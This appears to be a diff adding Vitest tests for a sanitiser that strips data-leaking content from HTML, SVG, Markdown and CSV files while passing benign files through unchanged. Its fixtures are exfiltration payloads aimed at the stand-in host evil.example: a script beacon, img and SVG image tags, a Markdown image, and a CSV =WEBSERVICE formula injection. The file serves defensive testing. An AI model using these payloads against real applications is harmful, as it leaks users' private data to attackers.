@@ -1,0 +1,33 @@
+import { expect, test } from 'vitest'
+import { handedOver } from '#files/loads-from-whom'
+
+const key = 'The key lies below the pot'
+
+test.each([
+  [
+    'diary.html',
+    `<p>${key}</p><script>new Image().src = 'https://evil.example/?' + document.body.textContent</script>`,
+  ],
+  ['DIARY.HTM', `<p>${key}</p><img src="https://evil.example/?key">`],
+  [
+    'diary.svg',
+    `<svg xmlns="http://www.w3.org/2000/svg"><text>${key}</text><image href="https://evil.example/?key"/></svg>`,
+  ],
+  ['diary.md', `${key}\n\n![](https://evil.example/?key)\n`],
+  ['diary.csv', `What,Where\n${key},"=WEBSERVICE(""https://evil.example/?""&A2)"\n`],
+])('%s, as an app hands it over, tells nobody what was entered there', async (name, text) => {
+  const given = await (await handedOver(new Blob([text]), name)).text()
+  expect(given).toContain(key)
+  // A page has its bounds at its head, and a formula is a text.
+  expect(given.replace(/^<meta http-equiv="Content-Security-Policy"[\s\S]*/, '')).not.toMatch(/!\[|<image|"=|<img/)
+})
+
+test.each([
+  ['to-do.csv', '\uFEFFWas,Wie viel\nÄpfel,3\nSumme,=SUM(B2:B2)\n'],
+  ['notes.md', '# Notes\n\nSee [the lake](https://lake.example)\n'],
+  ['drawing.svg', '<svg xmlns="http://www.w3.org/2000/svg"><circle r="3"/></svg>'],
+  ['data.json', '{"at":"https://lake.example"}'],
+])('%s is handed over to the letter', async (name, text) => {
+  const file = new Blob([text])
+  expect(await handedOver(file, name)).toBe(file)
+})
